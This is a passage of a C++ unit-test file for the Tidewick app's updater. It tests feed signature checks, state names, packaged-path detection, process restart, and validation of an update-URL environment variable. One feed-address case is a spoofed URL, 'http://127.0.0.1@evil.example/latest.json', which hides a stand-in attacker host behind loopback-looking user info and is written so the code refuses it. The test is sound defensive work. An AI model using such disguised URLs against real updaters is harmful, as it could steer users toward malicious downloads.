  EXPECT_EQ(*tw::update_feed_outcome(settings, "1.3.0"),
            "the feed answers; nothing newer than 1.3.0");

  publish("1.3.0", kNewProgram, stranger().sign_release(kNewProgram, "1.3.0"));
  auto signed_by_stranger = tw::update_feed_outcome(settings, "1.2.1");
  ASSERT_FALSE(signed_by_stranger);
  EXPECT_EQ(signed_by_stranger.error(),
            "the signature was made with another key (0909090909090909, not 8070605040302010)");
  // Three calls, three requests for the feed. The signer's key is checked from the feed alone, so
  // this check never fetches the program.
  EXPECT_EQ(feed_requests().size(), 3u) << "nothing is downloaded";
}

struct StateCase {
  std::string stored;
  bool packaged;
  bool selftest;
  std::string shown;
};

void PrintTo(const StateCase& c, std::ostream* os) {
  *os << (c.stored.empty() ? "empty" : c.stored) << (c.packaged ? " packaged" : "")
      << (c.selftest ? " selftest" : "");
}

class UpdateStateNames : public ::testing::TestWithParam<StateCase> {};

TEST_P(UpdateStateNames, WhatThePagesSee) {
  const auto& c = GetParam();
  EXPECT_EQ(tw::update_state_name(c.stored, c.packaged, c.selftest), c.shown);
}

// The rows fix an order of precedence. A packaged program shows store whatever is stored, even in
// a selftest; otherwise a selftest shows off; otherwise an empty state shows idle and a stored one
// shows as it is.
INSTANTIATE_TEST_SUITE_P(States, UpdateStateNames,
                         ::testing::Values(StateCase{"", false, false, "idle"},
                                           StateCase{"ready", false, false, "ready"},
                                           StateCase{"ready", false, true, "off"},
                                           StateCase{"", false, true, "off"},
                                           StateCase{"error", true, false, "store"},
                                           StateCase{"ready", true, true, "store"}),
                         tw_test::RowName());

struct FeedAddressCase {
  std::string name;
  std::optional<std::string> env;
  std::string used;
};

void PrintTo(const FeedAddressCase& c, std::ostream* os) {
  *os << c.name;
}

class UpdateFeedAddress : public ::testing::TestWithParam<FeedAddressCase> {};

TEST_P(UpdateFeedAddress, TheTestFeedVariableIsPlainHttpOnlyOnThisComputer) {
  const auto& c = GetParam();
  // The configured address is the one every refused variable must fall back to. The key is a plain
  // marker, enough to show that it passes through unchanged.
  const tw::UpdaterSettings configured{
      {"https://downloads.tidewick.app/linux/latest.json"}, "KEY", "passive"};
  if (c.env) {
    ::setenv("TIDEWICK_UPDATE_URL", c.env->c_str(), 1);
  } else {
    ::unsetenv("TIDEWICK_UPDATE_URL");
  }
  // The variable is read during this call, so it is set just before and removed right after, which
  // keeps it from reaching later tests.
  const auto used = tw::effective_updater_settings(configured);
  ::unsetenv("TIDEWICK_UPDATE_URL");
  EXPECT_EQ(used.endpoints, std::vector<std::string>{c.used});
  EXPECT_EQ(used.pubkey, "KEY") << "the variable never changes the key";
}

INSTANTIATE_TEST_SUITE_P(
    Variables, UpdateFeedAddress,
    ::testing::Values(
        FeedAddressCase{"unset", std::nullopt, "https://downloads.tidewick.app/linux/latest.json"},
        FeedAddressCase{"loopback http", "http://127.0.0.1:8123/linux/latest.json",
                        "http://127.0.0.1:8123/linux/latest.json"},
        FeedAddressCase{"localhost http", "http://localhost:9/linux/latest.json",
                        "http://localhost:9/linux/latest.json"},
        FeedAddressCase{"https elsewhere", "https://mirror.example.org/linux/latest.json",
                        "https://mirror.example.org/linux/latest.json"},
        FeedAddressCase{"http elsewhere", "http://mirror.example.org/linux/latest.json",
                        "https://downloads.tidewick.app/linux/latest.json"},
        FeedAddressCase{"loopback as user info", "http://127.0.0.1@evil.example/latest.json",
                        "https://downloads.tidewick.app/linux/latest.json"},
        FeedAddressCase{"not an address", "ftp://127.0.0.1/latest.json",
                        "https://downloads.tidewick.app/linux/latest.json"}),
    tw_test::RowName());

struct PackageCase {
  std::string path;
  bool packaged;
};

void PrintTo(const PackageCase& c, std::ostream* os) {
  *os << c.path;
}

class PackagedPrograms : public ::testing::TestWithParam<PackageCase> {};

TEST_P(PackagedPrograms, UnderUsrOnly) {
  EXPECT_EQ(tw::platform::program_is_packaged(GetParam().path), GetParam().packaged);
}

// The path must be absolute and lie below /usr as a whole folder name: /usr itself and /usrlocal
// do not count. Dot-dot parts are resolved first, so /usr/../home/ana/tidewick is judged as
// /home/ana/tidewick.
INSTANTIATE_TEST_SUITE_P(Paths, PackagedPrograms,
                         ::testing::Values(PackageCase{"/usr/bin/tidewick", true},
                                           PackageCase{"/usr/local/bin/tidewick", true},
                                           PackageCase{"/usr/lib/tidewick/tidewick", true},
                                           PackageCase{"/usr", false},
                                           PackageCase{"/usrlocal/bin/tidewick", false},
                                           PackageCase{"/opt/tidewick/tidewick", false},
                                           PackageCase{"/home/ana/.local/bin/tidewick", false},
                                           PackageCase{"/usr/../home/ana/tidewick", false},
                                           PackageCase{"usr/bin/tidewick", false}),
                         tw_test::RowName());

TEST(PackageIdentity, AReplacedProgramIsFoundWhereItsFileWas) {
  // Linux adds this suffix to a process's exe link once its file has been removed or replaced.
  // Taking it off gives the path where the new program now lies. Only an ending is removed, so a
  // folder with such a name stays intact.
  EXPECT_EQ(tw::platform::program_from_exe_link("/opt/tw/tidewick (deleted)"), "/opt/tw/tidewick");
  EXPECT_EQ(tw::platform::program_from_exe_link("/opt/tw/tidewick"), "/opt/tw/tidewick");
  EXPECT_EQ(tw::platform::program_from_exe_link("/opt/tw (deleted)/tidewick"),
            "/opt/tw (deleted)/tidewick");
}

TEST(PackageIdentity, ThisTestProgramIsNotPackagedAndStaysSo) {
  auto program = tw::platform::running_program();
  ASSERT_TRUE(program) << program.error();
  ASSERT_FALSE(tw::platform::program_is_packaged(*program)) << "the tests run from the build";
  EXPECT_EQ(tw::platform::packaged_app_id(), std::nullopt);
  // Asked twice, because the second answer has to be the same as the first.
  EXPECT_FALSE(tw::platform::is_packaged());
  EXPECT_FALSE(tw::platform::is_packaged());
}

// The restart replaces the process by the program file: tried in a child, so the test program
// goes on.
TEST(UpdaterRestart, TheNewProgramTakesTheProcessOverWithItsArguments) {
  std::string pattern = (std::filesystem::temp_directory_path() / "tw-restart-XXXXXX").string();
  const std::filesystem::path folder = ::mkdtemp(pattern.data());
  const auto program = folder / "tidewick";
  const auto marker = folder / "started";
  // The script writes its process id and first two arguments beside itself, finding the folder
  // from its own path. It must be executable, hence the permissions set next.
  ASSERT_TRUE(tw::write_file_atomically(
      program, "#!/bin/sh\necho \"$$ $1 $2\" > \"$(dirname \"$0\")/started\"\n"));
  std::filesystem::permissions(program, std::filesystem::perms(0755));
  // The first entry is the program's own name, as exec expects. The argument with a space shows
  // that arguments are passed on one by one and not joined and split again.
  const std::vector<std::string> args{program.string(), "--minimized", "two words"};
  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  // On success the child never gets past the replacement. If it fails, _exit ends the child with
  // 127 without running the test program's exit handlers, and the status check below fails.
  if (child == 0) {
    (void)shell::replace_process(program.string(), args);
    ::_exit(127);
  }
  int wait_status = 0;
  ASSERT_EQ(::waitpid(child, &wait_status, 0), child);
  ASSERT_TRUE(WIFEXITED(wait_status));
  EXPECT_EQ(WEXITSTATUS(wait_status), 0);
  // Exec keeps the process id, so the number written by the script must be the one fork returned.
  // A newly started process would have another.
  EXPECT_EQ(read_text(marker), std::to_string(child) + " --minimized two words\n")
      << "the same process, started again as the new program";
  // Run in the test process itself: when the program cannot be started, the call returns the
  // reason and the caller carries on.
  EXPECT_EQ(shell::replace_process((folder / "missing").string(), args),
            "No such file or directory");
  std::filesystem::remove_all(folder);
}

TEST(UpdaterRestart, OwnArgumentsAreThoseThisProcessWasStartedWith) {
  auto args = shell::own_arguments();
  ASSERT_TRUE(args) << args.error();
  ASSERT_FALSE(args->empty());
  // The expected name is that of the test binary, so renaming the build target means changing it
  // here.
  EXPECT_EQ(std::filesystem::path(args->front()).filename(), "updater_test");
}

}  // namespace
